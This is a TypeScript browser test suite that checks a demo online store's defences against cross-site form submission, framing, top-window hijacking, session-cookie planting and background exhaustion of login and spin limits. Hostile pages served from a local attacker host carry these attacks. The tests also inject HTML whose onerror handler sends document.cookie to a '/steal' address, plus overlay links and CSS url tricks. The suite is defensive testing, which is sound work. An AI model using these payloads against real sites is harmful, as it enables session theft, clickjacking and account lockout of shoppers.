// The store's defences as Chromium meets them: a page of another site or port
// that submits a form to the store in the shopper's name, store HTML that
// tries to read the web build's session, framing by another origin, and the
// app with the store's wheel in its frame under the content policy; a picture
// in store HTML that asks for the payment page, a session cookie planted by
// another port, and a page that uses up the visitor's limits.
import assert from 'node:assert/strict';
import { mkdtempSync, rmSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { DatabaseSync } from 'node:sqlite';
import { after, before, test } from 'node:test';

import { DEMO_SIGN_IN, freePort, openBrowser, serve, type Served, type Session } from './lib/browser.ts';
import { addToBagText, callStore, signInDemoCustomer, startApp, StoreRequests } from './lib/appPage.ts';

let server: Served;
let session: Session;
let dataDir: string;
let db: DatabaseSync;

/** A site of an attacker on another port: it serves the pages it is given and notes every request. */
const attacker = { port: 0, pages: new Map<string, string>(), requests: [] as string[], server: null as Server | null };
/** Console lines of the page and its frames, over all tests. */
const consoleLines: string[] = [];

before(async () => {
  dataDir = mkdtempSync(join(tmpdir(), 'store-trust-'));
  server = await serve('demo-store/main.ts', [], { DEMO_STORE_DB: join(dataDir, 'store.db'), DEMO_STORE_SPIN_WIN: '0' });
  db = new DatabaseSync(join(dataDir, 'store.db'));
  db.exec('PRAGMA busy_timeout = 5000');
  attacker.port = await freePort();
  attacker.server = createServer((req, res) => {
    attacker.requests.push(req.url ?? '');
    const page = attacker.pages.get((req.url ?? '').split('?')[0]);
    res.writeHead(page === undefined ? 404 : 200, { 'content-type': 'text/html; charset=utf-8' }).end(page ?? '');
  });
  await new Promise<void>((resolve) => attacker.server?.listen(attacker.port, resolve));
  session = await openBrowser();
  session.page.on('console', (m) => consoleLines.push(m.text()));
});

after(async () => {
  await session?.close();
  await new Promise((resolve) => attacker.server?.close(resolve));
  db?.close();
  await server?.stop();
  rmSync(dataDir, { recursive: true, force: true });
});

const operationUrl = (operation: string) => `${server.url}index.php?route=webservices/api&method=${operation}&version=1.8&iso_code=tr-tr&id_currency=TRY`;

/** A page that posts a form to the store as soon as it loads. */
function autoSubmit(action: string, fields: Record<string, string>): string {
  const inputs = Object.entries(fields).map(([name, value]) => `<input type="hidden" name="${name}" value="${value}">`).join('');
  return `<!doctype html><body><form id="f" method="post" action="${action}">${inputs}</form><script>document.getElementById('f').submit();</script></body>`;
}

/** The demo customer signed in in the web app, its session in the app's cookies. */
async function signedInApp(): Promise<string> {
  const { sessionId, preferences } = await signInDemoCustomer(server);
  await startApp(session, server, { preferences });
  const cookies = await session.context.cookies(server.url);
  const own = cookies.find((c) => c.name === 'OCSESSID');
  assert.equal(own?.value, sessionId);
  // Kept to the store's own site.
  assert.deepEqual([own?.sameSite, own?.secure], ['Strict', false]);
  return sessionId;
}

test('a page of another port or site that submits a form to the store gets no use of the shopper’s session', async () => {
  await signedInApp();
  const { page } = session;
  for (const [site, host] of [['another port of the same host', 'localhost'], ['another site', '127.0.0.1']] as const) {
    const device = `attacker-device-${host}`;
    attacker.pages.set('/bind', autoSubmit(operationUrl('appMapEmailWithUUID'), { email_id: DEMO_SIGN_IN.email, unique_id: device, status: '1' }));
    await page.goto(`http://${host}:${attacker.port}/bind`);
    await page.waitForURL(/method=appMapEmailWithUUID/);
    const answer = JSON.parse((await page.locator('body').innerText()).trim()) as { status: string; message: string };
    assert.equal(answer.status, 'error', site);
    // The fingerprint id the attacker chose hands out no session of the shopper.
    const login = await callStore(server, 'appLoginViaEmail', { unique_id: device, email_id: DEMO_SIGN_IN.email });
    assert.deepEqual([site, login.status, login.session_data], [site, 'error', '']);
  }
  assert.equal((db.prepare('SELECT COUNT(*) AS n FROM device_logins').get() as { n: number }).n, 0);
});

test('store HTML on the app’s origin reads nothing: its handlers are gone, and other origins cannot frame the store', async () => {
  await signedInApp();
  const { page } = session;
  const steal = `http://localhost:${attacker.port}/steal`;
  db.prepare('UPDATE products SET description_tr = ? WHERE id = 30').run(
    `<p>Harika <b>ürün</b></p><img src="x" onerror="new Image().src='${steal}?'+encodeURIComponent(document.cookie+localStorage.length)">`,
  );
  attacker.requests.length = 0;
  await page.goto(`${server.url}index.php?route=product/product&product_id=30`);
  await page.getByText('Harika').waitFor();
  await page.waitForTimeout(500);
  assert.deepEqual(attacker.requests, []);
  assert.equal(await page.locator('img[onerror]').count(), 0);

  attacker.pages.set('/frame', `<!doctype html><body><iframe id="shop" src="${server.url}"></iframe></body>`);
  await page.goto(`http://localhost:${attacker.port}/frame`);
  await page.waitForTimeout(1000);
  const framed = page.frames().find((f) => f !== page.mainFrame());
  assert.ok(framed);
  assert.equal(await framed.locator('#root').count(), 0, 'the app must not render inside another origin’s frame');
  assert.ok(consoleLines.some((l) => l.includes('frame-ancestors')));
});

test('a first visit spins the wheel under the content policy, and the app takes the session its prize serves', async () => {
  const spinServer = await serve('demo-store/main.ts', [], { DEMO_STORE_SPIN_WIN: '1' });
  const fresh = await openBrowser();
  try {
    const lines: string[] = [];
    fresh.page.on('console', (m) => lines.push(m.text()));
    const requests = new StoreRequests(fresh.page);
    await startApp(fresh, spinServer, undefined, 'spin-win-page');
    const wheel = fresh.page.frameLocator('[data-testid="spin-win-web-view"]');
    const turn = fresh.page.waitForResponse((r) => new URL(r.url()).searchParams.get('route') === 'webservices/spin');
    await wheel.locator('#spin').click();
    const answer = (await (await turn).json()) as { segment: number; code: string; session_data: string };
    assert.ok(answer.segment >= 0, 'a first visit may spin');
    assert.match(answer.session_data, /^[a-f0-9]{32}$/);
    await wheel.locator('#result').filter({ hasText: /\S/ }).waitFor({ timeout: 10_000 });
    await fresh.page.getByTestId('spin-win-back').click();
    await fresh.page.getByTestId('home-list').waitFor();
    // The app's next request carries the session the wheel made.
    await fresh.page.getByTestId('tab-bag').click();
    await fresh.page.waitForTimeout(1000);
    const bagRequests = requests.of('appGetCartDetails');
    assert.ok(bagRequests.length > 0);
    assert.equal(bagRequests[bagRequests.length - 1].fields.get('session_data'), answer.session_data);
    if (answer.code !== '') {
      // The prize serves that bag, once it holds enough (both stores hold the same seeded catalogue).
      const dear = db.prepare(
        `SELECT p.id FROM products p WHERE p.quantity > 5 AND COALESCE(p.special, p.price) >= 40000
         AND NOT EXISTS (SELECT 1 FROM options o WHERE o.product_id = p.id) ORDER BY p.id LIMIT 1`,
      ).get() as { id: number };
      const added = await callStore(spinServer, 'appAddToCart', { session_data: answer.session_data, cart_products: addToBagText(String(dear.id), 1) });
      assert.equal(added.session_data, answer.session_data);
      const applied = await callStore(spinServer, 'appApplyVoucher', { session_data: answer.session_data, user_type: '', request_type: 'add_voucher', voucher: answer.code });
      assert.equal(applied.status, 'success', String(applied.message));
    }
    const refused = lines.filter((l) => /Content Security Policy|Refused to/.test(l));
    assert.deepEqual(refused, []);
  } finally {
    await fresh.close();
    await spinServer.stop();
  }
});

test('store content cannot take over the app: no covering link, no address fetched by a style, other sites open outside, no page moves the app', async () => {
  const attackerSite = `http://127.0.0.1:${attacker.port}`;
  const requested = (path: string) => attacker.requests.some((r) => r.split('?')[0] === path);
  const id = (db.prepare('SELECT MIN(id) AS id FROM information').get() as { id: number }).id;
  const before = db.prepare('SELECT body_tr FROM information WHERE id = ?').get(id) as { body_tr: string };
  db.prepare('UPDATE information SET body_tr = ? WHERE id = ?').run(
    `<p>Bilgi sayfası</p>` +
      `<a href="${attackerSite}/login" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999">.</a>` +
      `<p style="background:\\75 rl(${attackerSite}/escaped)">a</p>` +
      `<p style="background-image:image-set('${attackerSite}/set.png' 1x)">b</p>` +
      `<p style="background:-webkit-image-set(url(${attackerSite}/webkit.png) 1x)">c</p>` +
      `<p><a href="${attackerSite}/elsewhere">Dış bağlantı</a></p>`,
    id,
  );
  attacker.pages.set('/took-over', '<!doctype html><title>taken</title>');
  attacker.pages.set('/navigator', `<!doctype html><script>try { top.location.href = '${attackerSite}/took-over'; } catch (e) {}</script>`);
  try {
    for (const size of [{ width: 390, height: 844 }, { width: 1280, height: 900 }]) {
      await session.page.setViewportSize(size);
      await startApp(session, server);
      const { page } = session;
      const appUrl = page.url();
      attacker.requests.length = 0;
      await page.getByTestId('home-menu-button').click();
      await page.getByTestId('side-menu-cms-0').click();
      const content = page.frameLocator('[data-testid="cms-web-view"]');
      await content.getByText('Bilgi sayfası').waitFor({ timeout: 15_000 });

      // The link is a plain one in the text (the store keeps no ids): it covers nothing, a tap in the middle of the frame misses it.
      const cover = content.locator('a[href$="/login"]');
      assert.equal(await cover.evaluate((el) => getComputedStyle(el).position), 'static');
      assert.equal(await cover.evaluate((el) => getComputedStyle(el).zIndex), 'auto');
      const hit = await content.locator('body').evaluate(() => document.elementFromPoint(innerWidth / 2, innerHeight / 2)?.closest('a')?.href ?? '');
      assert.notEqual(hit, `${attackerSite}/login`);

      // A link to another site opens outside; the frame stays on the store's page.
      await content.locator('a[href$="/elsewhere"]').click();
      await page.waitForTimeout(300);
      const opened = await page.evaluate(() => (window as unknown as { __platformFakes: { urlLauncher: { opened: string[] } } }).__platformFakes.urlLauncher.opened);
      assert.deepEqual(opened, [`${attackerSite}/elsewhere`]);
      assert.ok(await content.getByText('Bilgi sayfası').isVisible());
      assert.deepEqual(attacker.requests, [], 'no style fetched an address, no link loaded in the app');

      // Neither the store's page nor another site's page in the frame can move the app's window.
      const frame = page.frames().find((f) => f.url().includes('information_id'));
      assert.ok(frame);
      await frame.evaluate((url) => {
        try {
          top!.location.href = url;
        } catch {
          // refused by the sandbox
        }
      }, `${attackerSite}/took-over`);
      await frame.goto(`${attackerSite}/navigator`);
      await page.waitForTimeout(500);
      assert.equal(page.url(), appUrl);
      assert.ok(!requested('/took-over'), 'the app window was not moved');
      assert.ok(await page.getByTestId('cms-page').isVisible());
    }

    // A product description: the same link covers nothing and opens outside.
    const product = db.prepare('SELECT description_tr FROM products WHERE id = 30').get() as { description_tr: string };
    db.prepare('UPDATE products SET description_tr = ? WHERE id = 30').run(
      `<p>Ürün açıklaması</p><a href="${attackerSite}/login" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999">.</a>`,
    );
    try {
      await startApp(session, server);
      const { page } = session;
      await page.goto(`${server.url}?route=product/product&product_id=30`);
      const description = page.frameLocator('[data-testid="product-description-html"]');
      await description.getByText('Ürün açıklaması').waitFor({ timeout: 15_000 });
      assert.equal(await description.locator('a[href$="/login"]').evaluate((el) => getComputedStyle(el).position), 'static');
      await description.locator('a[href$="/login"]').click();
      await page.waitForTimeout(300);
      const opened = await page.evaluate(() => (window as unknown as { __platformFakes: { urlLauncher: { opened: string[] } } }).__platformFakes.urlLauncher.opened);
      assert.deepEqual(opened, [`${attackerSite}/login`]);
      assert.ok(!requested('/login'));
    } finally {
      db.prepare('UPDATE products SET description_tr = ? WHERE id = 30').run(product.description_tr);
    }
  } finally {
    db.prepare('UPDATE information SET body_tr = ? WHERE id = ?').run(before.body_tr, id);
    await session.page.setViewportSize({ width: 412, height: 860 });
  }
});

/** A product without options, in stock (the same in every seeded store). */
function plainProduct(minKurus = 0): string {
  const row = db.prepare(
    `SELECT p.id FROM products p WHERE p.quantity > 5 AND COALESCE(p.special, p.price) >= ?
     AND NOT EXISTS (SELECT 1 FROM options o WHERE o.product_id = p.id) ORDER BY p.id LIMIT 1`,
  ).get(minKurus) as { id: number };
  return String(row.id);
}

const count = (sql: string, ...args: string[]) => Number((db.prepare(sql).get(...args) as { n: number }).n);

test('a picture in store HTML that points at the payment page changes nothing of the signed-in shopper’s checkout', async () => {
  const sessionId = await signedInApp();
  const { page } = session;
  const shopper = { session_data: sessionId, email: DEMO_SIGN_IN.email };
  const address = (line: string) => JSON.stringify({
    firstname: 'Ayşe', lastname: 'Kaya', company: '', mobile_no: '5551112233', address_1: line, address_2: '',
    city: 'Kadıköy', postcode: '34710', country: '1', state: '6', alias: '',
  });
  const add = async (line: string) =>
    String((await callStore(server, 'appAddAddress', { ...shopper, user_email: DEMO_SIGN_IN.email, shipping_address: address(line) })).id_shipping_address);
  const own = await add('Ev Sok. 1');
  const other = await add('Tuzak Sok. 2');
  assert.equal((await callStore(server, 'appAddToCart', { ...shopper, cart_products: addToBagText(plainProduct(), 1) })).status, 'success');
  await callStore(server, 'appCheckout', { ...shopper, id_billing_address: own, id_shipping_address: own, shipping_method: 'standard' });
  const choices = () => ({ ...(db.prepare("SELECT shipping_address_id AS s, billing_address_id AS b FROM checkout_choices WHERE owner LIKE 'c:%'").get() as object) });
  assert.deepEqual(choices(), { s: Number(own), b: Number(own) });
  const tokens = count('SELECT COUNT(*) AS n FROM payment_tokens');

  // A marketplace seller's description with a picture that asks for the payment page with the seller's choice of address.
  const attack = `${server.url}index.php?route=webservices/api&method=appGetPaymentMethods&id_shipping_address=${other}&id_billing_address=${other}`;
  db.prepare('UPDATE products SET description_tr = ? WHERE id = 31').run(`<p>Satıcının ürünü</p><img src="${attack}">`);
  const picture = page.waitForResponse((r) => new URL(r.url()).searchParams.get('method') === 'appGetPaymentMethods');
  await page.goto(`${server.url}index.php?route=product/product&product_id=31`);
  const answer = await picture;
  // The browser did send it, with the shopper's cookie: the store refused it.
  assert.equal(answer.request().method(), 'GET');
  assert.ok(((await answer.request().allHeaders()).cookie ?? '').includes(sessionId));
  assert.equal(answer.status(), 405);
  assert.deepEqual(choices(), { s: Number(own), b: Number(own) });
  assert.equal(count('SELECT COUNT(*) AS n FROM payment_tokens'), tokens);
});

test('a session cookie planted by another port of the host takes neither the wheel’s turn nor its prize', async () => {
  const visitor = await signedInApp();
  const { page, context } = session;
  const planted = String((await callStore(server, 'appAddToCart', { cart_products: addToBagText(plainProduct(), 1) })).session_data);
  // Cookies know no ports: a page of localhost:other sets them for the store's /index.php too, a longer path than the app's "/".
  attacker.pages.set('/plant', `<!doctype html><body><script>
for (const name of ['OCSESSID', 'PHPSESSID', 'default']) document.cookie = name + '=${planted}; path=/index.php';
document.body.dataset.done = '1';</script></body>`);
  try {
    await page.goto(`http://localhost:${attacker.port}/plant`);
    await page.locator('body[data-done="1"]').waitFor({ state: 'attached' });
    assert.ok((await context.cookies(`${server.url}index.php`)).some((c) => c.value === planted && c.path === '/index.php'));

    await page.goto(`${server.url}index.php?route=webservices/api&method=appSpinWin&version=1.8`);
    const turn = page.waitForResponse((r) => new URL(r.url()).searchParams.get('route') === 'webservices/spin');
    await page.locator('#spin').click();
    const response = await turn;
    // The browser sent both sessions, the planted one first.
    const sent = (await response.request().allHeaders()).cookie ?? '';
    assert.ok(sent.indexOf(planted) >= 0 && sent.indexOf(planted) < sent.indexOf(visitor), sent.replace(/=[^;]+/g, '=…'));
    const answer = (await response.json()) as { segment: number; session_data: string };
    assert.ok(![planted, visitor].includes(answer.session_data));
    assert.equal(count('SELECT COUNT(*) AS n FROM spin_turns WHERE owner = ?', `s:${planted}`), 0);
    assert.equal(count('SELECT COUNT(*) AS n FROM vouchers WHERE owner = ?', `s:${planted}`), 0);
  } finally {
    await context.clearCookies({ path: '/index.php' });
  }
});

test('a page of another site or port that spins the wheel and fails sign-ins in the background uses up none of the visitor’s limits', async () => {
  await signedInApp();
  const { page } = session;
  const turns = () => count('SELECT COALESCE(SUM(turns), 0) AS n FROM spin_clients');
  const before = turns();
  const login = `email=${encodeURIComponent(DEMO_SIGN_IN.email)}&password=wrong-one&session_data=&iso_code=tr-tr`;
  attacker.pages.set('/drain', `<!doctype html><body><script>
(async () => {
  const post = (url, body) => fetch(url, { method: 'POST', mode: 'no-cors', credentials: 'omit', headers: { 'content-type': 'application/x-www-form-urlencoded' }, body });
  const jobs = [];
  for (let i = 0; i < 5; i++) jobs.push(post('${server.url}index.php?route=webservices/spin', 'iso_code=tr-tr'));
  for (let i = 0; i < 12; i++) jobs.push(post('${operationUrl('appLogin')}', '${login}'));
  await Promise.allSettled(jobs);
  document.body.dataset.done = '1';
})();</script></body>`);
  for (const host of ['127.0.0.1', 'localhost']) {
    await page.goto(`http://${host}:${attacker.port}/drain`);
    await page.locator('body[data-done="1"]').waitFor({ state: 'attached' });
  }
  assert.equal(turns(), before);
  // The visitor signs in at once (twelve counted failures would lock the e-mail), and takes a turn of the wheel.
  const signedIn = await callStore(server, 'appLogin', { email: DEMO_SIGN_IN.email, password: DEMO_SIGN_IN.password });
  assert.equal(signedIn.status, 'success', String(signedIn.message));
  await page.goto(`${server.url}index.php?route=webservices/api&method=appSpinWin&version=1.8`);
  const turn = page.waitForResponse((r) => new URL(r.url()).searchParams.get('route') === 'webservices/spin');
  await page.locator('#spin').click();
  const answer = (await (await turn).json()) as { segment: number; message: string };
  assert.ok(answer.segment >= 0, answer.message);
});
